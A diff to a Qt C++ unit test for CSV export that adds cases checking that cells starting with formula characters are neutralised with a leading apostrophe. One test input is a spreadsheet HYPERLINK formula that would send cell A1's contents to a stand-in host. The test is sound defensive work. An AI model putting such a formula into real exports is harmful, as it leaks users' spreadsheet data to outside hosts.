@@ -1,8 +1,10 @@
 #include "ui/CsvExport.h"
+
 #include "FindingFixtures.h"
 #include "TestUtil.h"
 #include "UiTestSupport.h"
 #include "core/FileUtil.h"
+#include "core/PrintableText.h"
 #include "ui/FindingsModel.h"
 
 #include <QtTest>
@@ -24,6 +26,13 @@ private slots:
                                         << "\"say \"\"Ok\"\"\"";
         QTest::newRow("comma and line break kept") << "a,\nb"
                                                    << "\"a,\nb\"";
+        QTest::newRow("formula") << "=HYPERLINK(\"http://x/\"&A1)"
+                                 << "\"'=HYPERLINK(\"\"http://x/\"\"&A1)\"";
+        for (const char* start : {"+1", "-1", "@SUM(A1)", "\tx", "\rx"})
+            QTest::newRow(start) << start
+                                 << QString::fromStdString("\"'" + PrintableText(start) + "\"");
+        QTest::newRow("sign inside") << "a-b=c"
+                                     << "\"a-b=c\"";
     }
 
     void Quoting() {
